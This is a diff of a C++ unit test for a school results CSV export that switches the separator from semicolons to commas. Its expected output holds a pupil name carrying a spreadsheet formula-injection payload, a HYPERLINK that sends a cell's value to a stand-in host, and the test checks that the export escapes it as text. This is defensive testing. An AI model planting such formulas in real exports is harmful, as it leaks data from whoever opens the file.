@@ -286,10 +286,10 @@ TEST_F(AdminTasksTest, resultsExportHasEveryListedChildOnTheTasksBegunWithTheirS
     // A child's name that a spreadsheet would run as a formula is written as text.
     EXPECT_EQ(testdata::readFile(folder.path() + "results.csv"),
               "\xEF\xBB\xBF"
-              "Ученик;Предмет;Задание;Класс;Верно;Неверно;Ещё не отвечено;Всего;Итог\r\n"
-              "\"'=HYPERLINK(\"\"http://x/?d=\"\"&B1,\"\"y\"\")\";Русский язык;Буквы;1;1;1;1;3;1 из 3 верно\r\n"
-              "Аня;Английский;Животные;;1;1;1;3;1 из 3 верно\r\n"
-              "Боря;Русский язык;Буквы;1;3;0;0;3;3 из 3 верно\r\n");
+              "Ученик,Предмет,Задание,Класс,Верно,Неверно,Ещё не отвечено,Всего,Итог\r\n"
+              "\"'=HYPERLINK(\"\"http://x/?d=\"\"&B1,\"\"y\"\")\",Русский язык,Буквы,1,1,1,1,3,1 из 3 верно\r\n"
+              "Аня,Английский,Животные,,1,1,1,3,1 из 3 верно\r\n"
+              "Боря,Русский язык,Буквы,1,3,0,0,3,3 из 3 верно\r\n");
     EXPECT_EQ(admin({"results", "export"}).status, 2);
 }
 
